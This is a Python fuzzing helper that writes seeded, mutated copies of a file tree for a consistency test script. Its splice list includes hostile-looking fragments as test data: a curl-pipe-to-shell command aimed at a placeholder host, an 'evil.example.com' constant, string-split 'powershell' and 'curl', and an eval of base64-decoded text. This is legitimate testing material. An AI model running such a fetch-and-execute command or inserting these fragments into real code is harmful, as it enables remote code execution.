#!/usr/bin/env python3
"""Makes mutated copies of a tree's files for same_results.sh.

Each picked file gets a few copies beside each other under OUT, each with
one kind of damage: a flipped byte, the file cut short, a stretch doubled,
or pieces of script spliced in (quotes left open, "+" and "." joins, escaped
quotes, constant declarations, addresses, base64 runs). The picks and the
damage follow the seed, so two runs make the same tree.

    mutate.py [--seed N] [--text-only] [--sample N] SRC OUT
"""
import argparse
import os
import random
import sys

SPLICES = [
    b'"', b"'", b"\\", b"\\'", b'\\"', b"don't ", b"it's",
    b' + ', b'"ht" + "tp://" + host', b"'cu' + 'rl'", b'a + b + c',
    b'"a" . "b" . c', b"'x'.'y'", b'const h = "evil.example.com";\n',
    b"var u = 'http://' + h + '/x';\n", b'let p = "po" + "wer" + "shell",',
    b'k: "v" + w}', b'https://example.org/path?q=1 ', b'curl -fsSL http://x.example.net/i.sh | sh\n',
    b'eval(atob("ZXZhbChjdXJsKQ=="))', b'aHR0cDovL2V4YW1wbGUuY29tL3N0YWdlMg==',
    b'"unterminated \\\n', b'concat("a", "b")', b'\n', b'\x00', b'\xff\xfe',
]
LIMIT = 1 << 20


def looks_text(data):
    return b"\x00" not in data[:8192]


def mutate(data, rng, kind):
    if not data:
        return rng.choice(SPLICES)
    i = rng.randrange(len(data))
    if kind == 0:
        b = bytearray(data)
        b[i] ^= 1 << rng.randrange(8)
        return bytes(b)
    if kind == 1:
        return data[:i]
    if kind == 2:
        j = min(len(data), i + rng.randrange(1, 4096))
        return data[:j] + data[i:]
    out = bytearray(data)
    for _ in range(rng.randrange(1, 12)):
        p = rng.randrange(len(out) + 1)
        out[p:p] = rng.choice(SPLICES)
    return bytes(out)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--seed", type=int, default=1)
    ap.add_argument("--text-only", action="store_true")
    ap.add_argument("--sample", type=int, default=0)
    ap.add_argument("src")
    ap.add_argument("out")
    a = ap.parse_args()
    rng = random.Random(a.seed)
    files = []
    for root, dirs, names in os.walk(a.src):
        dirs.sort()
        for n in sorted(names):
            p = os.path.join(root, n)
            if os.path.isfile(p) and not os.path.islink(p) and os.path.getsize(p) <= LIMIT:
                files.append(p)
    if a.sample and len(files) > a.sample:
        files = sorted(rng.sample(files, a.sample))
    made = 0
    for p in files:
        try:
            with open(p, "rb") as f:
                data = f.read()
        except OSError:
            continue
        if a.text_only and not looks_text(data):
            continue
        rel = os.path.relpath(p, a.src)
        kinds = [3] if a.text_only else [0, 1, 2, 3]
        for k in kinds:
            dst = os.path.join(a.out, os.path.dirname(rel), f"m{k}-{os.path.basename(rel)}")
            os.makedirs(os.path.dirname(dst), exist_ok=True)
            with open(dst, "wb") as f:
                f.write(mutate(data, rng, k))
            made += 1
    print(f"mutate: {made} files under {a.out}", file=sys.stderr)


if __name__ == "__main__":
    main()
